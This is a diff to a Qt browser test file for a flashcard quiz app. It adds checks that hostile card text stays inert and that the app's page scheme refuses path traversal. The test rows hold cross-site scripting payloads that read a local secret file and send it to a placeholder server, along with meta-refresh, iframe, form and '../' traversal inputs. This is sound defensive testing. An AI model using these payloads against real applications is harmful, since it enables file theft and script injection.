@@ -1,6 +1,8 @@
 // Card pages in a real browser: the multiple-choice page answering clicks, its continue
 // links caught before they navigate, the page font, and the quiz screen driven by keys
 // that the browser receives.
+#include "content/generated_files.h"
+#include "pages/page_scheme.h"
 #include "quiz/choice_icons.h"
 #include "quiz/frm_quiz.h"
 #include "quiz/multiple_choice.h"
@@ -9,6 +11,9 @@
 #include "quiz_fixture.h"
 
 #include <QDeadlineTimer>
+#include <QDir>
+#include <QTcpServer>
+#include <QTcpSocket>
 #include <QLabel>
 #include <QSignalSpy>
 #include <QToolButton>
@@ -40,17 +45,23 @@ struct Browser
 {
     Browser()
     {
+        SecurePage(page, true);
         view.setPage(page);
         view.resize(900, 700);
         view.show();
     }
-    bool load(const QString& html)
+    // Shown as the quiz window shows a card page: served, with the page's own scripts only.
+    bool load(const BuiltPage& built)
     {
         const QString path = folders().tempFolder + QStringLiteral("/Wingnote-CurrQ.htm");
-        if (!SendQAToDisplay(html, path))
+        if (!SendQAToDisplay(built, path))
             return false;
+        return loadUrl(PageUrl(path));
+    }
+    bool loadUrl(const QUrl& url)
+    {
         QSignalSpy loaded(page, &QWebEnginePage::loadFinished);
-        page->load(QUrl::fromLocalFile(path));
+        page->load(url);
         return loaded.wait(kWait) && loaded.first().first().toBool();
     }
     ChoiceState choiceState() { return ChoiceStateFromScriptResult(RunJs(*page, ChoiceStateScript())); }
@@ -60,7 +71,40 @@ struct Browser
     QuizWebPage* page = new QuizWebPage(&view);
 };
 
-QString ChoicePage(const QString& cardText, int fontOffset = 0)
+// A local web server that only counts who calls: a card page must never reach it.
+class CallCounter
+{
+public:
+    CallCounter()
+    {
+        server_.listen(QHostAddress::LocalHost);
+        QObject::connect(&server_, &QTcpServer::newConnection, [this] {
+            while (QTcpSocket* socket = server_.nextPendingConnection()) {
+                ++calls;
+                socket->write("HTTP/1.0 200 OK\r\nContent-Type: text/html\r\n\r\n<title>pwned</title>");
+                socket->disconnectFromHost();
+            }
+        });
+    }
+    QString url() const { return QStringLiteral("http://127.0.0.1:%1/").arg(server_.serverPort()); }
+    int calls = 0;
+
+private:
+    QTcpServer server_;
+};
+
+// A card shown as a flashcard with its answer: the texts go into the page as the publisher
+// wrote them.
+BuiltPage CardPage(const QString& question, const QString& answer)
+{
+    PageContext context;
+    context.FeedbackFooter = FeedbackFooter(FeedbackContext{});
+    context.FlagPicturePath = FlagOnBlueFilename();
+    context.Year = 2026;
+    return QuizBG(question, answer, false, context);
+}
+
+BuiltPage ChoicePage(const QString& cardText, int fontOffset = 0)
 {
     PageContext context;
     context.FontOffset = fontOffset;
@@ -68,7 +112,7 @@ QString ChoicePage(const QString& cardText, int fontOffset = 0)
     context.IncorrectCount = 1;
     context.FeedbackFooter = FeedbackFooter(FeedbackContext{});
     context.FlagPicturePath = FlagOnBlueFilename();
-    return QuizBG(cardText, QString(), false, context).html;
+    return QuizBG(cardText, QString(), false, context);
 }
 
 } // namespace
@@ -181,6 +225,159 @@ private slots:
         QCOMPARE(browser.js(QStringLiteral("getComputedStyle(document.querySelector('%1')).fontSize").arg(element)), size);
     }
 
+    // Card text is untrusted: whatever it holds, no script of its own runs, no local file is
+    // read and nothing on the network is reached. {SERVER} is a local server counting calls,
+    // {SECRET} a file of the user's; a script that ran would change the title or set
+    // window.pwned.
+    void hostileCardTextIsInert_data()
+    {
+        QTest::addColumn<QString>("question");
+        QTest::addColumn<QString>("answer");
+        QTest::addColumn<QString>("action"); // run by the program after the load, as a click would
+        const QString steal = QStringLiteral(
+            "window.pwned=1;document.title='pwned';"
+            "fetch('{SECRET}').then(function(r){return r.text();}).then(function(t){document.title=t;"
+            "fetch('{SERVER}leak?'+encodeURIComponent(t));});"
+            "var x=new XMLHttpRequest();x.open('GET','{SERVER}xhr',false);x.send();");
+        QTest::newRow("inline script") << "Q" << "<script>" + steal + "</script>A" << "";
+        QTest::newRow("script in the question") << "<script>" + steal + "</script>Q" << "A" << "";
+        QTest::newRow("img onerror") << "Q" << "<img src=\"nothing.png\" onerror=\"" + steal + "\">A" << "";
+        QTest::newRow("body onload") << "Q" << "<body onload=\"" + steal + "\">A" << "";
+        QTest::newRow("svg onload") << "Q" << "<svg onload=\"" + steal + "\"></svg>A" << "";
+        QTest::newRow("iframe of a local file")
+            << "Q" << "<iframe id=\"f\" src=\"{SECRET}\" onload=\"window.pwned=1\"></iframe>A" << "";
+        QTest::newRow("iframe of the server") << "Q" << "<iframe src=\"{SERVER}frame\"></iframe>A" << "";
+        QTest::newRow("iframe srcdoc") << "Q" << "<iframe srcdoc=\"<script>parent.document.title='pwned'</script>\"></iframe>A"
+                                       << "";
+        QTest::newRow("javascript: link")
+            << "Q" << "<a id=\"go\" href=\"javascript:window.pwned=1;document.title='pwned'\">go</a>"
+            << "document.getElementById('go').click()";
+        QTest::newRow("link to a local file") << "Q" << "<a id=\"go\" href=\"{SECRET}\">go</a>"
+                                               << "document.getElementById('go').click()";
+        QTest::newRow("meta refresh to the server")
+            << "Q" << "<meta http-equiv=\"refresh\" content=\"0;url={SERVER}refresh\">A" << "";
+        QTest::newRow("meta refresh to a local file")
+            << "Q" << "<meta http-equiv=\"refresh\" content=\"0;url={SECRET}\">A" << "";
+        QTest::newRow("object and embed")
+            << "Q" << "<object data=\"{SERVER}object\"></object><embed src=\"{SECRET}\">A" << "";
+        QTest::newRow("stylesheets from file and server")
+            << "Q"
+            << "<link rel=\"stylesheet\" href=\"{SECRET}\"><link rel=\"stylesheet\" href=\"{SERVER}css\">"
+               "<style>@import url({SERVER}import); body{background:url({SERVER}bg)}</style>A"
+            << "";
+        QTest::newRow("remote picture") << "Q" << "<img src=\"{SERVER}img\">A" << "";
+        QTest::newRow("base address and form")
+            << "Q"
+            << "<base href=\"{SERVER}\"><form id=\"f\" action=\"{SERVER}form\"><input name=\"a\"></form>A"
+            << "document.getElementById('f').submit()";
+        QTest::newRow("script in a multiple-choice choice")
+            << ChoiceText(QStringLiteral("Which?"),
+                          {QStringLiteral("<script>") + steal + QStringLiteral("</script>one"),
+                           QStringLiteral("<img src=\"x.png\" onerror=\"") + steal + QStringLiteral("\">two")},
+                          QStringLiteral("A"))
+            << "" << "";
+        QTest::newRow("guessing at the nonce")
+            << "Q" << "<script nonce=\"\">" + steal + "</script><script nonce>" + steal + "</script>A" << "";
+    }
+
+    void hostileCardTextIsInert()
+    {
+        QFETCH(QString, question);
+        QFETCH(QString, answer);
+        QFETCH(QString, action);
+        CallCounter server;
+        const QString secret = QDir(ScratchRoot()).filePath(QStringLiteral("secret.txt"));
+        {
+            QFile file(secret);
+            QVERIFY(file.open(QIODevice::WriteOnly));
+            file.write("TOPSECRET");
+        }
+        const auto fill = [&](QString text) {
+            return text.replace(QStringLiteral("{SERVER}"), server.url())
+                .replace(QStringLiteral("{SECRET}"), QUrl::fromLocalFile(secret).toString());
+        };
+        Browser browser;
+        QVERIFY(browser.load(CardPage(fill(question), fill(answer))));
+        const QUrl shown = browser.page->url();
+        QCOMPARE(shown.scheme(), QStringLiteral("wingnote"));
+        if (!action.isEmpty())
+            browser.js(action);
+        // Long enough for a refresh, a fetch or a frame to have gone out.
+        QTest::qWait(1500);
+        QCOMPARE(server.calls, 0);
+        QCOMPARE(browser.page->url(), shown);
+        QCOMPARE(browser.page->title(), QStringLiteral("Copyright (C) 2026 Wingnote"));
+        QCOMPARE(browser.js(QStringLiteral("String(window.pwned)")), QStringLiteral("undefined"));
+        QVERIFY(!browser.js(QStringLiteral("document.documentElement.outerHTML")).contains(QStringLiteral("TOPSECRET")));
+        // The page itself still works: a choice page still scores an answer.
+        if (browser.choiceState() == ChoiceState::Unanswered) {
+            browser.js(QStringLiteral("document.getElementById('1').click()"));
+            QCOMPARE(browser.choiceState(), ChoiceState::Correct);
+        } else {
+            QVERIFY(browser.js(QStringLiteral("document.body.innerText")).contains(QStringLiteral("Press SPACE")));
+        }
+        QCOMPARE(server.calls, 0);
+    }
+
+    void publisherFormattingAndPicturesStay()
+    {
+        QFile picture(folders().tempFolder + QStringLiteral("/12_gear map.png"));
+        QVERIFY(picture.open(QIODevice::WriteOnly));
+        QImage image(7, 5, QImage::Format_RGB32);
+        image.fill(Qt::green);
+        QVERIFY(image.save(&picture, "PNG"));
+        picture.close();
+        Browser browser;
+        QVERIFY(browser.load(CardPage(
+            QStringLiteral("<b id=\"b\" style=\"color:#ff0000\">Bold red</b>"),
+            QStringLiteral("<style>.x{text-decoration:underline}</style><span id=\"s\" class=\"x\">u</span>") +
+                QStringLiteral("<img id=\"p\" src=\"%1\">").arg(PageUrlForPath(picture.fileName())))));
+        QCOMPARE(browser.js(QStringLiteral("getComputedStyle(document.getElementById('b')).color")),
+                 QStringLiteral("rgb(255, 0, 0)"));
+        QCOMPARE(browser.js(QStringLiteral("getComputedStyle(document.getElementById('s')).textDecorationLine")),
+                 QStringLiteral("underline"));
+        QTRY_COMPARE_WITH_TIMEOUT(browser.js(QStringLiteral("String(document.getElementById('p').naturalWidth)")),
+                                  QStringLiteral("7"), kWait);
+        // The page background comes from the program too.
+        QVERIFY(browser.js(QStringLiteral("getComputedStyle(document.body).backgroundImage")).contains("wingnote://pages/"));
+    }
+
+    // Only plain names of files lying in the temporary folder are served.
+    void servesOnlyTheTemporaryFolder_data()
+    {
+        QTest::addColumn<QString>("url");
+        QTest::addColumn<bool>("served");
+        QTest::newRow("a page there") << "wingnote://pages/Wingnote-Plain.htm" << true;
+        QTest::newRow("encoded climb out") << "wingnote://pages/..%2Fsecret.txt" << false;
+        QTest::newRow("climb out") << "wingnote://pages/../../secret.txt" << false;
+        QTest::newRow("backslash") << "wingnote://pages/..%5Csecret.txt" << false;
+        QTest::newRow("link to a file elsewhere") << "wingnote://pages/link.htm" << false;
+        QTest::newRow("sub-folder") << "wingnote://pages/sub/inner.htm" << false;
+        QTest::newRow("other host") << "wingnote://files/Wingnote-Plain.htm" << false;
+        QTest::newRow("missing") << "wingnote://pages/none.htm" << false;
+    }
+
+    void servesOnlyTheTemporaryFolder()
+    {
+        QFETCH(QString, url);
+        QFETCH(bool, served);
+        const QString temp = folders().tempFolder;
+        const auto write = [](const QString& path, const QByteArray& bytes) {
+            QFile file(path);
+            return file.open(QIODevice::WriteOnly) && file.write(bytes) == bytes.size();
+        };
+        QVERIFY(write(temp + QStringLiteral("/Wingnote-Plain.htm"), "<title>plain</title>ok"));
+        QVERIFY(write(ScratchRoot() + QStringLiteral("/secret.txt"), "<title>TOPSECRET</title>"));
+        QDir().mkpath(temp + QStringLiteral("/sub"));
+        QVERIFY(write(temp + QStringLiteral("/sub/inner.htm"), "<title>TOPSECRET</title>"));
+        QFile::remove(temp + QStringLiteral("/link.htm"));
+        QVERIFY(QFile::link(ScratchRoot() + QStringLiteral("/secret.txt"), temp + QStringLiteral("/link.htm")));
+        Browser browser;
+        QCOMPARE(browser.loadUrl(QUrl(url)), served);
+        QVERIFY(!browser.page->title().contains(QStringLiteral("TOPSECRET")));
+        QCOMPARE(browser.page->title() == QStringLiteral("plain"), served);
+    }
+
     void quizScreenTakesKeysFromTheBrowser()
     {
         WholeTestRun run;
@@ -193,6 +390,8 @@ private slots:
                         run, &file));
         runState().SessionsAvailable = false;
         frmQuiz quiz(run.handOver);
+        // The main menu's caption, then the group.
+        QCOMPARE(quiz.windowTitle(), QStringLiteral("Wingnote Aircraft Flashcards - wingnote.example - Fixture"));
         quiz.resize(1000, 700);
         quiz.show();
         QSignalSpy loaded(&quiz, &frmQuiz::pageLoaded);
@@ -240,6 +439,7 @@ int main(int argc, char** argv)
     if (qEnvironmentVariableIsEmpty("QTWEBENGINE_CHROMIUM_FLAGS"))
         qputenv("QTWEBENGINE_CHROMIUM_FLAGS", "--disable-gpu");
     QCoreApplication::setAttribute(Qt::AA_ShareOpenGLContexts);
+    RegisterPageScheme();
     QApplication app(argc, argv);
     QuizBrowserTest test;
     return QTest::qExec(&test, argc, argv);
